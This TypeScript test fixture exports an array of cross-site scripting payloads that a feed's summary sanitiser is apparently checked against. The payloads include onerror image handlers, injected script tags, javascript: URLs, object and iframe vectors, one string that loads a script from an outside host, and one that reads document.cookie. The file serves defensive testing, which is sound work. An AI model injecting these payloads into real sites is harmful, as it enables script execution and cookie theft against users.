// A sample of public hostile-HTML test inputs (payload lists under the MIT and Apache 2.0
// licences): summaries a feed must never turn into markup or an openable script address.
export const HOSTILE_SUMMARIES: readonly string[] = [
  "\"><img src=x onerror=prompt(/omur/)> ",
  "\");</script><script>alert(1)</script>\"",
  "\"><aUdIo SrC=x OnErRoR=alert(71465)>');\"  ",
  "<IMG SRC=\" &#14;  javascript:alert('XSS');\">",
  "<SCRIPT/XSS SRC=\"http://ha.ckers.org/xss.js\"></SCRIPT>",
  "0;url=javascript:alert(1)\" http-equiv=\"refresh\" \"",
  "<script>decipher(document.forms.cipher); alert(document.forms.cipher.stream.value); document.forms.cipher.stream.value = document.forms.cipher.stream_copy.value;</script> ",
  "<object data=\"javascript:alert(0)\">",
  "<object><param name=\"src\" value=\"javascript:alert(0)\"></param></object>",
  "<isindex type=image src=1 onerror=alert(1)>",
  "<img src=\"<img src=search\"/onerror=alert(\"xss\")//\">\t",
  "<iframe\\uB\\uC\\uAsrc\\uB\\uC\\uA=\\uB\\uC\\uA \"javascript:alert(1);\">\t",
  "<a href=\"java%1B(Jscript:alert(1)\">test",
  "\"></iframe><script>alert(document.cookie)</script>xss",
  "javascript:alert(1);",
  "<svg><image id=\"v-146\" width=\"500\" height=\"500\" xmlns:xlink=\"http://www.w3.org/1999/xlink\" xlink:href=\"data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E\" preserveratio=\"true\" style=\"border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;\"></image></svg>",
  "<svg><image id=\"v-146\" width=\"500\" height=\"500\" xmlns:xlink=\"http://www.w3.org/1999/xlink\" href=\"data:image/svg+xml;utf8,%3Csvg%20viewBox%3D%220%200%20100%20100%22%20height%3D%22100%22%20width%3D%22100%22%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%20data-name%3D%22Layer%201%22%20id%3D%22Layer_1%22%3E%0A%20%20%3Ctitle%3ECompute%3C%2Ftitle%3E%0A%20%20%3Cg%3E%0A%20%20%20%20%3Crect%20fill%3D%22%239d5025%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2224.74%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%20%20%3Crect%20fill%3D%22%23f58536%22%20ry%3D%229.12%22%20rx%3D%229.12%22%20height%3D%2253%22%20width%3D%2253%22%20y%3D%2222.26%22%20x%3D%2223.5%22%3E%3C%2Frect%3E%0A%20%20%3C%2Fg%3E%0A%3C%2Fsvg%3E\" preserveratio=\"true\" style=\"border-color: rgb(51, 51, 51); box-sizing: border-box; color: rgb(51, 51, 51); cursor: move; font-family: sans-serif; font-size: 14px; line-height: 20px; outline-color: rgb(51, 51, 51); text-size-adjust: 100%; column-rule-color: rgb(51, 51, 51); -webkit-font-smoothing: antialiased; -webkit-tap-highlight-color: rgba(0, 0, 0, 0); -webkit-text-emphasis-color: rgb(51, 51, 51); -webkit-text-fill-color: rgb(51, 51, 51); -webkit-text-stroke-color: rgb(51, 51, 51); user-select: none; vector-effect: non-scaling-stroke;\"></image></svg>",
  "<b href=\"javascript:alert(1)\" title=\"javascript:alert(2)\"></b>",
  "123<a href='\u2028javascript:alert(1)'>I am a dolphin!</a>",
  "123<a href='\u2028javascript:alert(1)'>I am a dolphin too!</a>",
];
